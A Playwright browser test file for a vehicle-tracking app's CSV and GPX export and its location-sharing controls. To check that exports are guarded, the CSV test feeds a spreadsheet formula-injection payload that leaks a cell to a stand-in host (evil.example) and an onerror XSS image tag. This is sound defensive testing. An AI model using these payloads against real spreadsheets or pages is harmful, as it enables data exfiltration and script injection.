/*
 * Drives the export and share controls in a real browser and checks the result, not just the
 * click: downloaded files are read back from disk and compared with the rows or markers the page
 * was given, and shared text is read from the clipboard or from recorded calls. The tests sign in,
 * pick a vehicle and, where a report is needed, choose a date range before they act. The CSV test
 * feeds the page rows made here, while the other two use what the service answers. Each vehicle
 * name is kept to these tests, so the order within a test matters but the state of other journeys
 * does not.
 */
import { readFile } from 'node:fs/promises';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import Papa from 'papaparse';
import { validateXML } from 'xmllint-wasm';
import { expect, test } from './fixtures';
import { chooseDay, dateFields, daysAgo, pickVehicle, shown, signIn } from './journeys';

// "Pool Car 4" reports on weekdays; no other journey uses it.
const VEHICLE = 'Pool Car 4';
// "Field Tech 1" reports events; no other journey uses it.
const SHARING_VEHICLE = 'Field Tech 1';

async function openVehicle(page: Page) {
  await signIn(page);
  await pickVehicle(page, VEHICLE);
  await expect(page.getByRole('heading', { name: VEHICLE })).toBeVisible();
}

async function chooseRange(page: Page, first: string, last: string) {
  await chooseDay(page, dateFields(page).first(), first);
  // The wait is set up before the last date is picked, since a quick answer to that pick could
  // otherwise arrive with nobody listening and leave the step hanging until its timeout.
  const answered = page.waitForResponse(/\/rest\/report\//);
  await chooseDay(page, dateFields(page).nth(1), last);
  await answered;
}

/** Presses the screen's Export and reads the file the browser saves. */
async function exported(page: Page) {
  // Listening starts before the click for the same reason as any one-off event: a download that
  // began earlier would be missed.
  const download = page.waitForEvent('download');
  await shown(page.getByRole('button', { name: 'Export' })).click();
  const file = await download;
  // The path is given once the download has finished, and reading as utf8 keeps a leading byte
  // order mark in the text, which the CSV test looks for.
  const text = await readFile(await file.path(), 'utf8');
  return { name: file.suggestedFilename(), text };
}

/**
 * Begins with an equals sign and also holds quotes and commas, so one cell tries both the formula
 * guard and the CSV quoting.
 */
const FORMULA = '=HYPERLINK("http://evil.example/?leak="&A1,"Click for details")';

/** 10,000 detail rows, the first few of them hostile or odd. */
function detailRows() {
  const odd: { event: string; address: string }[] = [
    { event: FORMULA, address: '<img src=x onerror="window.__pwned=1">' },
    { event: '@SUM(1+1)', address: `"Quoted", with commas\nand a line break` },
    { event: 'Drive', address: 'Ул. Ленина 5 · 東京都港区 · 🚚 ' + 'x'.repeat(10_000) },
  ];
  // The odd fields are spread last so that they override the plain ones. Rows 0 to 2 take them;
  // from row 3 on, odd[index] is undefined and spreading it adds nothing. The hour runs 01 to 12
  // and wraps: row 11 gives 12, row 12 gives 01 again.
  return Array.from({ length: 10_000 }, (_, index) => ({
    time: `12/01/2026 ${String((index % 12) + 1).padStart(2, '0')}:00:00 PM CST`,
    event: 'Drive',
    address: `${index} Main St, Dallas, TX`,
    lat: 32.7 + index / 100_000,
    long: String(-96.8 - index / 100_000),
    speed: index % 80,
    heading: 'NE',
    mpg: 14.2,
    batt: '12.6',
    ...(odd[index] as Partial<(typeof odd)[number]> | undefined),
  }));
}

test('vehicle history: nothing to export before a search; 10,000 detail rows download as CSV that parses back to them', async ({
  page,
}) => {
  const rows = detailRows();
  // Must be in place before the range is chosen, because that choice is what requests the report.
  await page.route(/\/rest\/report\//, (route) =>
    route.fulfill({ json: { status: 1, data: { report: { name: 'detail', rows } } } }),
  );
  await openVehicle(page);
  await page.getByRole('link', { name: 'More' }).click();
  await page.getByRole('button', { name: 'Vehicle History' }).click();
  await expect(page.getByRole('heading', { name: 'Vehicle History' })).toBeVisible();

  await shown(page.getByRole('button', { name: 'Export' })).click();
  await expect(page.getByText('There is nothing to export.')).toBeVisible();

  await chooseRange(page, daysAgo(7), daysAgo(1));
  // The response having arrived does not mean the rows are drawn, so the export waits for the
  // first one.
  await expect(
    page.getByRole('list', { name: 'Report rows' }).getByRole('button').first(),
  ).toBeVisible();
  const { name, text } = await exported(page);

  expect(name).toBe(`${VEHICLE} – Detail – ${daysAgo(7)} to ${daysAgo(1)}.csv`);
  expect(
    text.startsWith(
      '\ufeffTime,Event,Address,Speed (mph),Heading,MPG,Battery,Latitude,Longitude\r\n',
    ),
  ).toBe(true);
  // Without trimEnd a closing line break would parse as one more row holding a single empty cell.
  // Parsed cells are strings, which is why the expected values are turned into strings too.
  const [heading, ...back] = Papa.parse<string[]>(text.trimEnd()).data;
  expect(heading).toHaveLength(9);
  // A cell that would start a formula is written after an apostrophe, which spreadsheets show
  // as text; everything else comes back as it went.
  const written = (value: string | number) =>
    typeof value === 'string' && /^[=+\-@\t\r]/.test(value) && !/^-?\d+(\.\d+)?$/.test(value)
      ? `'${value}`
      : String(value);
  expect(back).toEqual(
    rows.map((row) =>
      [
        row.time,
        row.event,
        row.address,
        row.speed,
        row.heading,
        row.mpg,
        row.batt,
        row.lat,
        row.long,
      ].map(written),
    ),
  );
  // Spells out the guarded cell without relying on the written helper, so a mistake in that helper
  // cannot hide a missing apostrophe.
  expect(back[0][1]).toBe(`'${FORMULA}`);
  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
});

test('locations: the markers download as a GPX 1.1 track that validates', async ({ page }) => {
  await openVehicle(page);
  await page.getByRole('link', { name: 'Locations' }).click();
  await expect(page.getByText('Start:', { exact: true })).toBeVisible();
  await chooseRange(page, daysAgo(3), daysAgo(0));
  const overLimit = page.getByText(/^More than 200 locations/);
  if (await overLimit.isVisible()) await page.getByRole('button', { name: 'ok' }).click();
  await expect(overLimit).toBeHidden();
  // The count on the map becomes the expected number of track points and times in the file. It
  // must be above zero, or the comparison would prove nothing.
  const markers = await shown(page.getByTestId('map-marker')).count();
  expect(markers).toBeGreaterThan(0);

  const { name, text } = await exported(page);

  expect(name).toBe(`${VEHICLE} – Locations – ${daysAgo(3)} to ${daysAgo(0)}.gpx`);
  const schema = await readFile(
    join(__dirname, '../src/screens/history/testing/gpx-1.1.xsd'),
    'utf8',
  );
  const result = await validateXML({
    xml: [{ fileName: 'track.gpx', contents: text }],
    schema: [{ fileName: 'gpx-1.1.xsd', contents: schema }],
  });
  expect(result.errors).toEqual([]);
  expect(result.valid).toBe(true);
  expect(text.match(/<trkpt /g)).toHaveLength(markers);
  expect(text.match(/<time>/g)).toHaveLength(markers);
});

test('live map and one-point map: Share, Directions and Copy coordinates do what they say', async ({
  page,
  context,
}) => {
  // Reading the clipboard from the page needs this permission, so it is granted before the first
  // read.
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  const clipboard = () => page.evaluate(() => navigator.clipboard.readText());
  await signIn(page);
  await pickVehicle(page, SHARING_VEHICLE);
  await expect(page.getByRole('heading', { name: SHARING_VEHICLE })).toBeVisible();
  const address = (await page.getByText(/^Address: /).innerText()).replace(/^Address: /, '');
  const time = (await page.getByText(/^Time: /).innerText()).replace(/^Time: /, '');

  // This browser has no share of its own: the position goes to the clipboard, and it says so.
  await shown(page.getByRole('button', { name: 'Share' })).click();
  await expect(
    page.getByText('The position was copied. Paste it where you want to share it.'),
  ).toBeVisible();
  const [who, where, when, link] = (await clipboard()).split('\n');
  expect([who, where, when]).toEqual([
    expect.stringMatching(`^${SHARING_VEHICLE} – \\S`),
    address,
    time,
  ]);
  // The back-references require the map centre to repeat the marker's position, as in mlat=32.7,
  // mlon=-96.8 and then 16/32.7/-96.8. A link of another shape gives null, and taking it apart
  // throws, which fails the test.
  const [, lat, lon] =
    /^https:\/\/www\.openstreetmap\.org\/\?mlat=(-?[\d.]+)&mlon=(-?[\d.]+)#map=16\/\1\/\2$/.exec(
      link,
    )!;

  await shown(page.getByRole('button', { name: 'Copy coordinates' })).click();
  await expect(page.getByText(`Coordinates copied: ${lat}, ${lon}`)).toBeVisible();
  expect(await clipboard()).toBe(`${lat}, ${lon}`);

  // A browser with a share of its own gets the same message; and a new tab opens the route
  // planner (stopped here, since the journeys reach nothing outside this machine).
  await page.evaluate(() => {
    const calls: unknown[] = [];
    Object.assign(window, { __calls: calls });
    Object.defineProperty(navigator, 'share', {
      value: async (data: ShareData) => void calls.push(['share', data]),
    });
    // The comma expression records the call and then returns null, so no tab opens.
    window.open = (...args: unknown[]) => (calls.push(['open', ...args]), null);
  });
  const calls = () => page.evaluate(() => (window as unknown as { __calls: unknown[] }).__calls);
  await shown(page.getByRole('button', { name: 'Share' })).click();
  await shown(page.getByRole('button', { name: 'Directions' })).click();
  // A click can return before its handler has made the call, so the count is polled first; the
  // order and arguments are compared after that.
  await expect.poll(calls).toHaveLength(2);
  expect(await calls()).toEqual([
    ['share', { title: SHARING_VEHICLE, text: [who, where, when, link].join('\n') }],
    ['open', `https://www.openstreetmap.org/directions?to=${lat}%2C${lon}`, '_blank', 'noopener'],
  ]);

  // The one-point map of a history row has the same three.
  await page.getByRole('link', { name: 'More' }).click();
  await page.getByRole('button', { name: 'Vehicle History' }).click();
  await chooseRange(page, daysAgo(7), daysAgo(1));
  const row = page.getByRole('list', { name: 'Report rows' }).getByRole('button').first();
  await row.click();
  await expect(shown(page.getByRole('button', { name: 'Copy coordinates' }))).toBeVisible();
  await shown(page.getByRole('button', { name: 'Copy coordinates' })).click();
  await expect(page.getByText(/^Coordinates copied: -?\d+(\.\d+)?, -?\d+(\.\d+)?$/)).toBeVisible();
});
